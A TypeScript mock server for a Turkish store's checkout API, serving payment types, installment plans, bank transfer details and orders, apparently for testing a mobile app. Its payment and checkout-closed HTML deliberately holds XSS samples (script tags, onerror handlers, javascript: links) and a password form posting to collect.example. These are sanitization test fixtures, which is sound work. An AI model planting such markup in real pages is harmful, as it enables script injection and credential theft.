import type { Context } from 'hono';
import { accepted, type StoreArea, type StoreEnv, form, reply, token } from '../kit';
import { fileUrl } from '../seed/catalogue';
import type { StoreState } from '../state';
import { cartOf, cartTotalTl } from './cart';

// Payment types, their options, the order and the orders list of the stand-in.
//
// config "paymentShape": 1 (text ids, the default) or 2 (numeric ids with server-written content).
// config "paymentTypesEmpty": true answers an empty list (checkout closed).
// config "orderRefusal": a text makes "complete_order" refuse with that message.

const stamp = '2024-01-05 09:30:00';

const firstShape = [
  { id: 'ODEME_KK', name: 'Kredi Kartı', image: 'KK.png', type: 'creditcard' },
  { id: 'ODEME_HAVALE', name: 'Havale/EFT', image: 'Havale.png', type: 'havale' },
  { id: 'ODEME_KAPIDA', name: 'Kapıda Ödeme', image: 'kapida.png', type: 'kapida' },
  { id: 'ODEME_CARGOPAY', name: 'Kargo ile Ödeme', image: 'CargoPay.png', type: 'cargopay' },
  { id: 'ODEME_CARI', name: 'Cari Hesaba İşle', image: 'cari.png', type: 'cari' },
];

const secondShape = [
  { id: 3, title: 'Kredi / Banka Kartı', key_name: 'kredi_karti', is_card: 1, content: '' },
  {
    id: 4,
    title: 'Havale / EFT',
    key_name: 'havale',
    is_card: 0,
    // Links and a picture as the store writes them, and what must never run in the app.
    content:
      '<h3>Havale / EFT</h3><p>Siparişinizi aşağıdaki hesaba ödeme yaparak tamamlayabilirsiniz.</p>' +
      '<p><img src="@files/img/bank-ziraat.svg" alt="Ziraat Bankası" width="120"></p>' +
      '<p><b>IBAN:</b> TR12 0001 0009 9999 0000 0000 01</p>' +
      '<p>Ayrıntılar için <a href="https://www.lomira.com.tr/havale-eft">ödeme bilgileri</a> sayfamıza, sorularınız için <a href="tel:+902120000000">müşteri hizmetlerimize</a> başvurabilirsiniz.</p>' +
      '<p><a href="javascript:window.__paymentContentRan=true">Hızlı öde</a></p>' +
      '<script>window.__paymentContentRan = true;</script><img src="x" alt="" onerror="window.__paymentContentRan = true">',
  },
  {
    id: 5,
    title: 'Kapıda Nakit Ödeme',
    key_name: 'kapida',
    is_card: 2,
    content: '<p>Ödemenizi teslimat sırasında nakit olarak yapabilirsiniz.</p>',
  },
].map(({ content, ...t }) => ({
  ...t,
  cms_id: 10 + t.id,
  formula: t.is_card === 1 ? 'total' : 'total*1',
  created_at: stamp,
  updated_at: '2024-01-06T12:00:00.000000Z',
  status: 1,
  mobile_content: content,
}));

function banks(c: Context<StoreEnv>) {
  const plan = (counts: number[]) =>
    counts.map((n) => ({
      name: n === 1 ? 'Tek Çekim' : `${n} Taksit`,
      installment: n,
      description: n === 1 ? '' : `%${n} vade farkı`,
    }));
  return [
    {
      name: 'Yapı Kredi',
      title: 'World',
      subtitle: '',
      image: fileUrl(c, 'img/bank-world.svg'),
      installments: plan([1, 3, 6, 9]),
    },
    {
      name: 'Garanti BBVA',
      title: 'Bonus',
      subtitle: '',
      image: fileUrl(c, 'img/bank-bonus.svg'),
      installments: plan([1, 2, 3, 6]),
    },
    // A bank row without a picture and without a count on its one option (it counts as one
    // payment); its title is what the picker shows of it.
    {
      name: 'Diğer Kartlar',
      title: 'Diğer Kartlar',
      subtitle: '',
      image: '',
      installments: [{ name: 'Tek Çekim' }],
    },
  ];
}

function optionRows(key: string, c: Context<StoreEnv>) {
  switch (key) {
    case 'ODEME_HAVALE':
    case 'havale':
      return [
        // The title is what the copy button copies: the account number.
        {
          name: 'Ziraat Bankası',
          title: 'TR12 0001 0009 9999 0000 0000 01',
          subtitle: 'Lomira Tekstil A.Ş. · Merter Şubesi',
          image: fileUrl(c, 'img/bank-ziraat.svg'),
        },
        {
          name: 'İş Bankası',
          title: 'TR64 0006 4000 0011 2345 6789 01',
          subtitle: 'Lomira Tekstil A.Ş. · Güngören Şubesi',
          image: '',
        },
      ];
    case 'ODEME_KAPIDA':
    case 'ODEME_CARGOPAY':
    case 'kapida':
      return [
        { name: 'Yurtiçi Kargo', title: 'Kapıda ödeme', subtitle: 'Teslimatta nakit veya kart', image: '' },
        { name: 'Aras Kargo', title: 'Kargo ile ödeme', subtitle: 'Alıcı ödemeli', image: '' },
      ];
    default:
      return [];
  }
}

function optionMessage(key: string): string {
  if (key === 'ODEME_HAVALE' || key === 'havale')
    return 'Havale/EFT ile ödemelerde açıklama alanına adınızı ve soyadınızı yazınız. Siparişiniz, ödemeniz hesabımıza geçtikten sonra hazırlanır.';
  return '';
}

export interface PastOrder {
  id: number;
  order_id: string;
  amount: number;
  date: string;
  status: number;
}

let orderCounter = 120;

function ordersOf(state: StoreState, tok: string): PastOrder[] {
  const t = state.of(tok);
  if (!t.orders)
    t.orders = state.accountByToken(tok)
      ? [
          { id: 101, order_id: 'LMR-2024-000101', amount: 1249.5, date: '12.02.2024', status: 3 },
          { id: 102, order_id: 'LMR-2024-000102', amount: 389.9, date: '03.03.2024', status: 1 },
        ]
      : [];
  return t.orders as PastOrder[];
}

/** Records an order of the token's cart and empties the cart (also the bank's approval). */
export function placeOrder(state: StoreState, tok: string): PastOrder {
  const cart = cartOf(state, tok);
  const d = new Date();
  orderCounter += 1;
  const order: PastOrder = {
    id: orderCounter,
    order_id: `LMR-${d.getFullYear()}-${String(orderCounter).padStart(6, '0')}`,
    amount: cartTotalTl(cart),
    date: `${String(d.getDate()).padStart(2, '0')}.${String(d.getMonth() + 1).padStart(2, '0')}.${d.getFullYear()}`,
    status: 0,
  };
  ordersOf(state, tok).unshift(order);
  cart.lines = [];
  return order;
}

export interface OrderContext {
  c: Context<StoreEnv>;
  state: StoreState;
  token: string;
  fields: Record<string, string>;
}

/**
 * The steps of "complete_order", in order; the first that answers ends it. Other answers (the
 * 3-D Secure bank form of card orders) go in as further steps before the acceptance.
 */
export const orderSteps: ((o: OrderContext) => Response | undefined)[] = [
  ({ c, fields }) =>
    fields.payment_type ? undefined : reply(c, { status: false, message: 'Lütfen bir ödeme tipi seçiniz.' }),
  ({ c, state, token: tok }) =>
    cartOf(state, tok).lines.length > 0
      ? undefined
      : reply(c, { status: false, message: 'Sepetinizde ürün bulunmamaktadır.' }),
  ({ c, state }) =>
    typeof state.config.orderRefusal === 'string'
      ? reply(c, { status: false, message: state.config.orderRefusal })
      : undefined,
];

function acceptOrder({ c, state, token: tok }: OrderContext): Response {
  placeOrder(state, tok);
  return reply(c, accepted(state, { message: 'Siparişiniz alındı.', type: 'normal', data: '' }));
}

export function registerCheckout({ app, state }: StoreArea): void {
  app.post('/get_payment_types', (c) => {
    if (state.config.paymentTypesEmpty === true) return reply(c, []);
    if (state.config.paymentShape !== 2) return reply(c, firstShape);
    const files = fileUrl(c, '');
    return reply(
      c,
      secondShape.map((t) => ({ ...t, mobile_content: t.mobile_content.replaceAll('@files/', files) })),
    );
  });

  app.post('/get_payment_type', (c) => {
    const key = form(c).payment_type ?? '';
    const known = firstShape.some((t) => t.id === key) || secondShape.some((t) => t.key_name === key);
    if (!known) return reply(c, { result: false, data: [], message: 'Ödeme tipi bulunamadı.' });
    if (key === 'ODEME_KK' || key === 'kredi_karti')
      return reply(c, { result: true, data: banks(c), message: '' });
    return reply(c, { result: true, data: optionRows(key, c), message: optionMessage(key) });
  });

  app.get('/get_checkout_disabled_page', (c) =>
    reply(c, {
      content:
        '<h2>Sipariş alımı geçici olarak kapalıdır</h2><p>Bakım çalışması nedeniyle şu an sipariş alamıyoruz. Lütfen daha sonra tekrar deneyiniz.</p>' +
        '<script>window.__checkoutScriptRan = true;</script><img src="x" onerror="window.__checkoutScriptRan = true">' +
        '<a href="javascript:window.__checkoutScriptRan=true">Bilgi</a>' +
        // What a careless (or hostile) store page may carry: a form that posts elsewhere, a style
        // for the whole app and links that would open in place of it.
        '<style>body{display:none !important}</style>' +
        '<form action="https://collect.example/" method="post"><label>Şifreniz <input type="password" name="p"></label><button type="submit">Gönder</button></form>' +
        '<p><a href="https://lomira.example/duyuru" target="_top">Duyuruyu okuyun</a></p>',
    }),
  );

  app.post('/complete_order', (c) => {
    const o: OrderContext = { c, state, token: token(c), fields: form(c) };
    for (const step of orderSteps) {
      const r = step(o);
      if (r) return r;
    }
    return acceptOrder(o);
  });

  app.get('/get_orders', (c) => reply(c, ordersOf(state, token(c))));
}
